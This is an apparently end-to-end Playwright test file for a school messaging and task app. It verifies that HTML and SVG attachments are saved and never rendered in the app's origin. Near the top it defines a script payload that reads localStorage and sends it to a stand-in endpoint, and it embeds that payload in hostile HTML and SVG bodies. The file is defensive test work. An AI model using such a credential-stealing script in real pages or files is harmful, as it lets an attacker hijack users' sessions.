// Attachments from the server in the browser: a file that could run script (HTML, SVG) is only
// ever saved, never shown as a page of the app's origin, whatever type the server gives it.
import assert from 'node:assert/strict';

import type { Page, Route } from 'playwright-core';

import { translationsBg as T } from '../../src/localization/tables/bg';
import { appTest } from '../support/appTest';
import { usesPackagedChromium } from '../support/browser';
import { demoApi } from '../support/demoApi';
import { API_URL } from '../support/env';
import { ACCOUNTS, signInToApp } from '../support/session';

const STOLEN_PATH = '/v1/hostile-ran';

// What a hostile attachment would do in the app's origin: read the sign-in and call home with it.
const stealing = `fetch('${API_URL}${STOLEN_PATH}?t=' + encodeURIComponent(JSON.stringify(localStorage)));
localStorage.setItem('hostile-ran', 'yes');`;
const HOSTILE_BODIES = {
  html: { type: 'text/html; charset=utf-8', body: `<!DOCTYPE html><html><body><p>hello</p><script>${stealing}</script></body></html>` },
  svg: {
    type: 'image/svg+xml',
    body: `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${stealing.replace(/&/g, '&amp;').replace(/</g, '&lt;')}</script></svg>`,
  },
};

/** Seeded file names turned into hostile ones, and the download bodies served for them. */
type Hostile = { systemName: string; seededName: string; hostileName: string; kind: keyof typeof HOSTILE_BODIES };

async function serveHostileFiles(page: Page, hostile: Hostile[]) {
  const rename = async (route: Route) => {
    const response = await route.fetch();
    if (!(response.headers()['content-type'] ?? '').includes('json')) return route.fulfill({ response });
    let body = await response.text();
    for (const file of hostile) body = body.split(file.seededName).join(file.hostileName);
    await route.fulfill({ response, body });
  };
  await page.route(`${API_URL}/v1/messenger/**`, rename);
  await page.route(`${API_URL}/v1/tasks/**`, rename);
  await page.route(`${API_URL}/v1/auth/download/**`, async (route) => {
    const file = hostile.find((candidate) => route.request().url().endsWith(`/${candidate.systemName}`));
    if (!file) return route.fallback();
    const { type, body } = HOSTILE_BODIES[file.kind];
    await route.fulfill({ status: 200, headers: { 'Content-Type': type, 'Access-Control-Allow-Origin': '*' }, body });
  });
}

/** Records every window.open of every page of the context before any of its scripts run. */
async function recordWindowOpens(page: Page) {
  await page.context().addInitScript(() => {
    const opens: string[] = [];
    (window as Window & { __windowOpens?: string[] }).__windowOpens = opens;
    const open = window.open.bind(window);
    window.open = (url?: string | URL, ...rest) => {
      opens.push(String(url));
      return open(url, ...rest);
    };
  });
}

async function openAndExpectOnlySaved(page: Page, name: string) {
  const pagesBefore = page.context().pages().length;
  const download = page.waitForEvent('download');
  await page.getByRole('link', { name, exact: true }).first().click();
  const saved = await download;
  assert.equal(saved.suggestedFilename(), name);
  // A page opened from a blob would have run by now: give it the time a click and a fetch take.
  await page.waitForTimeout(1500);
  assert.deepEqual(await page.evaluate(() => (window as Window & { __windowOpens?: string[] }).__windowOpens), []);
  assert.equal(page.context().pages().length, pagesBefore);
  assert.equal(await page.evaluate(() => localStorage.getItem('hostile-ran')), null);
  assert.equal((await demoApi.requests({ path: STOLEN_PATH })).length, 0);
}

appTest('an HTML and an SVG file of a message are saved, never opened: their scripts read nothing', async ({ page }) => {
  await recordWindowOpens(page);
  await serveHostileFiles(page, [
    { systemName: 'b81d04aa-message-note.txt', seededName: 'Бележка.txt', hostileName: 'Бележка.html', kind: 'html' },
    { systemName: 'c52e19bd-meeting-plan.txt', seededName: 'План на срещата.txt', hostileName: 'План.svg', kind: 'svg' },
  ]);
  await signInToApp(page, ACCOUNTS.teacher);
  await page.getByRole('tab', { name: T.MESSAGES }).click();
  await page.getByRole('button', { name: 'Родителска среща', exact: true }).click();
  await page.getByTestId('message-9001').waitFor();
  await openAndExpectOnlySaved(page, 'Бележка.html');
  await openAndExpectOnlySaved(page, 'План.svg');
});

appTest('an HTML file of a task and an SVG file of its comment are saved, never opened', async ({ page }) => {
  await recordWindowOpens(page);
  await serveHostileFiles(page, [
    { systemName: 'task-8102-biology-plan.txt', seededName: 'План на урока.txt', hostileName: 'План на урока.html', kind: 'html' },
    { systemName: 'task-update-8201-plan-notes.txt', seededName: 'Бележки към плана.txt', hostileName: 'Бележки.svg', kind: 'svg' },
  ]);
  await signInToApp(page, ACCOUNTS.teacher);
  await page.getByRole('tab', { name: 'Още' }).click();
  await page.getByRole('button', { name: 'Задачи', exact: true }).click();
  await page.getByRole('button', { name: 'Получени задачи' }).click();
  await page.getByRole('button', { name: 'Проект по биология за учители' }).click();
  await page.getByText('Файлове', { exact: true }).click();
  await openAndExpectOnlySaved(page, 'План на урока.html');
  await openAndExpectOnlySaved(page, 'Бележки.svg');
});

appTest('a plain-text file the server calls HTML opens as text in a tab of its own', async ({ page }) => {
  await recordWindowOpens(page);
  await serveHostileFiles(page, [{ systemName: 'b81d04aa-message-note.txt', seededName: 'Бележка.txt', hostileName: 'Бележка.txt', kind: 'html' }]);
  await signInToApp(page, ACCOUNTS.teacher);
  await page.getByRole('tab', { name: T.MESSAGES }).click();
  await page.getByRole('button', { name: 'Родителска среща', exact: true }).click();
  const opened = page.context().waitForEvent('page');
  await page.getByRole('link', { name: 'Бележка.txt', exact: true }).first().click();
  const tab = await opened;
  await tab.waitForLoadState();
  // Shown as text: the markup is drawn as it stands and its script never runs.
  assert.match(await tab.locator('body').innerText(), /<script>/);
  await page.waitForTimeout(1000);
  assert.equal(await page.evaluate(() => localStorage.getItem('hostile-ran')), null);
  assert.equal((await demoApi.requests({ path: STOLEN_PATH })).length, 0);
}, { skip: usesPackagedChromium() ? 'the packaged headless Chromium opens no tab from a script' : undefined });
